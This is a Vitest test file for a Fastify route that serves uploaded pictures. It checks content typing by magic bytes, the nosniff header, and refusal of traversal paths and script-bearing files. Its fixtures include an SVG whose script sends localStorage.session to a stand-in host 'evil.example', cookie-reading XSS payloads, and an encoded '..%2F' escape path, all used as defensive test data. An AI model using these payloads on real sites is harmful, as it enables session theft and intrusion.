// @vitest-environment node
import Fastify from 'fastify'
import { mkdtempSync, readdirSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { fileURLToPath } from 'node:url'
import { describe, expect, it } from 'vitest'
import { buildServer, UPLOADS_PREFIX } from './server'
import { serveUploads } from './static'

const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13])
const SCRIPT_SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?" + localStorage.session)</script></svg>'

describe('the upload folder', () => {
  // The describe body runs while tests are being collected, so the folder, its files and both
  // mounts exist before the first case starts.
  const folder = mkdtempSync(join(tmpdir(), 'uploads-'))
  // Names and contents disagree on purpose, since the route picks the type from the leading bytes.
  // For `pic.webp` bytes 0–3 read RIFF and 8–11 read WEBP; the four between are not compared.
  const files: Record<string, string | Buffer> = {
    'logo.png': PNG,
    'photo.jpg': Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 16, 0x4a, 0x46]),
    'anim.gif': Buffer.from('GIF89a\x01\x00\x01\x00', 'latin1'),
    'pic.webp': Buffer.concat([Buffer.from('RIFF'), Buffer.from([36, 0, 0, 0]), Buffer.from('WEBPVP8 ')]),
    // a picture under another name is still a picture, and goes out as one
    'disguised.html': PNG,
    'page.html': '<script>alert(document.cookie)</script>',
    'icon.svg': SCRIPT_SVG,
    'page-named.png': '<html><script>alert(1)</script></html>',
    'empty.png': '',
  }
  for (const [name, body] of Object.entries(files)) writeFileSync(join(folder, name), body)
  const app = Fastify()
  // The folder `inner` is never created: the pictures lie one level above this mount's root, which
  // gives the escape case below a real file to reach for.
  serveUploads(app, { root: join(folder, 'inner'), prefix: '/outer/' })
  serveUploads(app, { root: folder, prefix: UPLOADS_PREFIX })

  it.each([
    ['logo.png', 'image/png'],
    ['photo.jpg', 'image/jpeg'],
    ['anim.gif', 'image/gif'],
    ['pic.webp', 'image/webp'],
    ['disguised.html', 'image/png'],
  ])('serves %s as %s, unsniffed', async (name, type) => {
    const reply = await app.inject({ method: 'GET', url: UPLOADS_PREFIX + name })
    expect(reply.statusCode).toBe(200)
    expect(reply.headers['content-type']).toBe(type)
    expect(reply.headers['x-content-type-options']).toBe('nosniff')
  })

  // The empty name stops before a file is looked up, and `empty.png` is read but matches no
  // signature. Both end in the same 404 as a missing file.
  it.each(['page.html', 'icon.svg', 'page-named.png', 'empty.png', 'missing.png', '', '..%2Fuploads-escape.png'])(
    'refuses %j',
    async (name) => {
      const reply = await app.inject({ method: 'GET', url: UPLOADS_PREFIX + name })
      expect(reply.statusCode).toBe(404)
      // A refusal must not carry the rejected file's content either, whatever its status.
      expect(reply.body).not.toContain('<script>')
    },
  )

  it('stays inside its own folder', async () => {
    // The encoded slash keeps `..%2Flogo.png` one segment, so URL parsing does not collapse it. It
    // resolves to the existing `logo.png` above `inner`, a valid PNG, so only the check against
    // the base folder can produce this 404.
    const reply = await app.inject({ method: 'GET', url: '/outer/..%2Flogo.png' })
    expect(reply.statusCode).toBe(404)
  })

  it('holds nothing but raster pictures in the seed', async () => {
    const { app: standIn } = buildServer({ mode: 'test' })
    const root = fileURLToPath(new URL('./public/', import.meta.url))
    const seeded = readdirSync(root, { recursive: true, withFileTypes: true }).filter((entry) => entry.isFile())
    // With an empty folder the loop below would check nothing and still pass.
    expect(seeded.length).toBeGreaterThan(0)
    for (const entry of seeded) {
      // `root` ends with a separator, so the slice leaves a relative path: `/x/public/a/b.png`
      // becomes `a/b.png`.
      const path = join(entry.parentPath, entry.name).slice(root.length)
      const reply = await standIn.inject({ method: 'GET', url: UPLOADS_PREFIX + path })
      expect(reply.statusCode, path).toBe(200)
      expect(reply.headers['content-type'], path).toMatch(/^image\/(png|jpeg|gif|webp)$/)
    }
  })
})

describe('the site root', () => {
  it('answers /favicon.ico with the app\'s icon', async () => {
    const webRoot = mkdtempSync(join(tmpdir(), 'web-'))
    writeFileSync(join(webRoot, 'favicon.png'), PNG)
    writeFileSync(join(webRoot, 'index.html'), '<title>x</title>')
    const { app } = buildServer({ mode: 'test', webRoot })
    const reply = await app.inject({ method: 'GET', url: '/favicon.ico' })
    expect(reply.statusCode).toBe(200)
    expect(reply.headers['content-type']).toBe('image/png')
    // Compared as raw bytes, because 0x89 does not survive decoding to the string in `reply.body`.
    expect(reply.rawPayload.equals(PNG)).toBe(true)
  })
})
